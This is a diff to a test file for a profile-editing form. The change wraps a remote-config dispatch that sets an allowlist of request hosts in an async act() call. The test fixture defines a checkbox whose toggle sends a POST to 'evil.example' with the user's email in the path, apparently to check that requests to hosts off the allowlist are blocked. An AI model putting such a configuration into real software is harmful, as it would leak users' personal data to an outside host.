@@ -217,7 +217,9 @@ describe('editing and saving', () => {
       fieldDef('promo', { type: 'checkbox', index: 1, operationByValue: { true: { method: 'POST', url: 'https://evil.example/<mail>' } } }),
     );
     const { store } = await show(userRecord({ news: false, promo: false }), form);
-    store.dispatch(setRemoteConfig({ profile_request_hosts: ['crm.marvek.example'] } as RemoteConfig));
+    await act(async () => {
+      store.dispatch(setRemoteConfig({ profile_request_hosts: ['crm.marvek.example'] } as RemoteConfig));
+    });
     await press('section-1-modify');
     await fireEvent(screen.getByTestId('switch-news'), 'valueChange', true);
     await fireEvent(screen.getByTestId('switch-promo'), 'valueChange', true);
